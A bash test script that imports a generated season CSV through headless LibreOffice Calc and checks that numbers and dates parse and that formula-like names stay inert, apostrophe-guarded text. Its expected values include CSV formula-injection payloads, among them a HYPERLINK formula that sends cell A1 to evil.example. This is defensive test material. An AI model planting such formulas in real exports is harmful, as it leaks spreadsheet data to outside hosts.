#!/usr/bin/env bash
# The season's file as LibreOffice Calc reads it (German locale, ';', and
# Windows-1252): the yields and DM shares are numbers, not texts, the names
# with their umlaut and ';' come through whole, and a name that would be a
# formula, or a sign a spreadsheet would read as one, is text behind its
# guarding apostrophe, never run - also where the import trims spaces.
# usage: season_csv_calc.sh path/to/season_csv_sample
set -euo pipefail
command -v soffice >/dev/null || { echo "soffice missing: skipped"; exit 77; }
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
"$1" >"$work/Saison.csv"
# Separator 59 (';'), text delimiter 34 ('"'), character set 1 (Windows-1252),
# from line 1, default column types, language 1031 (German). Calc's import
# runs formulas unless told not to: this is the careless user's import. The
# second also trims the cells' spaces, which bares a sign behind them.
convert() {
  mkdir -p "$work/$1"
  HOME="$work" timeout 180 soffice --headless -env:UserInstallation="file://$work/profile" \
    --infilter="$2" --convert-to fods --outdir "$work/$1" "$work/Saison.csv" >"$work/soffice.log" 2>&1 \
    || { cat "$work/soffice.log"; exit 1; }
  [[ -s $work/$1/Saison.fods ]] || { echo "no sheet written"; cat "$work/soffice.log"; exit 1; }
}
convert plain "CSV:59,34,1,1,,1031"
convert trimmed "CSV:59,34,1,1,,1031,false,true,false,false,true"
sheet="$work/plain/Saison.fods"
check() { grep -q -- "$1" "$sheet" || { echo "not in the sheet: $1"; exit 1; }; }
check 'office:value-type="float" office:value="597.3"'
check 'office:value-type="float" office:value="28.5"'
check 'office:value-type="float" office:value="14"'
check '<text:p>Süd; am Bach</text:p>'
check 'office:value-type="date" office:date-value="2026-09-02'
# Cell by cell: each guarded name's row holds the name as text, after the
# apostrophe, and beside it its date as a date and its DM share as a number.
# A formula anywhere in the sheet is a failure.
for sheet in "$work/plain/Saison.fods" "$work/trimmed/Saison.fods"; do
python3 - "$sheet" <<'CHECK'
import sys
import xml.etree.ElementTree as ET

ns = {
    "table": "urn:oasis:names:tc:opendocument:xmlns:table:1.0",
    "office": "urn:oasis:names:tc:opendocument:xmlns:office:1.0",
    "text": "urn:oasis:names:tc:opendocument:xmlns:text:1.0",
}


def q(name):
    prefix, local = name.split(":")
    return "{%s}%s" % (ns[prefix], local)


def shown(cell):
    # What the cell shows: its paragraphs as lines, a tab as a tab, and the
    # spaces that a run of them is written as after its first.
    lines = []
    for p in cell.findall("text:p", ns):
        text = p.text or ""
        for part in p:
            if part.tag == q("text:tab"):
                text += "\t"
            elif part.tag == q("text:s"):
                text += " " * int(part.get(q("text:c"), "1"))
            text += (part.text or "") + (part.tail or "")
        lines.append(text)
    return "\n".join(lines)


rows = []
for row in ET.parse(sys.argv[1]).getroot().iter(q("table:table-row")):
    cells = []
    for cell in row.findall("table:table-cell", ns):
        if cell.get(q("table:formula")) is not None:
            sys.exit("a formula in the sheet: " + cell.get(q("table:formula")))
        cells += [cell] * min(int(cell.get(q("table:number-columns-repeated"), "1")), 16)
    rows.append(cells)

# Each name as Calc shows it, with the day of its one sample (30,5 % DM).
# A carriage return in a quoted cell is a line break in Calc.
expected = {
    "'=1+1": "2026-09-03",
    "'=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")": "2026-09-04",
    "'+1": "2026-09-05",
    "'-1": "2026-09-06",
    "'@SUM(1)": "2026-09-07",
    "'\tTab": "2026-09-08",
    "'\nWagenr\u00fccklauf": "2026-09-09",
    "' =1+1": "2026-09-10",
    "'  +1": "2026-09-11",
}
found = {}
for cells in rows:
    if cells and cells[0].get(q("office:value-type")) == "string":
        found[shown(cells[0])] = cells
for text, day in expected.items():
    cells = found.get(text)
    if cells is None:
        sys.exit("no text cell %r in %s" % (text, sys.argv[1]))
    if cells[1].get(q("office:date-value"), "")[:10] != day:
        sys.exit("the date beside %r is not %s" % (text, day))
    if (cells[3].get(q("office:value-type")), cells[3].get(q("office:value"))) != ("float", "30.5"):
        sys.exit("the DM share beside %r is not the number 30.5" % text)
CHECK
done
echo "Calc reads the season's file with its numbers as numbers and its names as text"
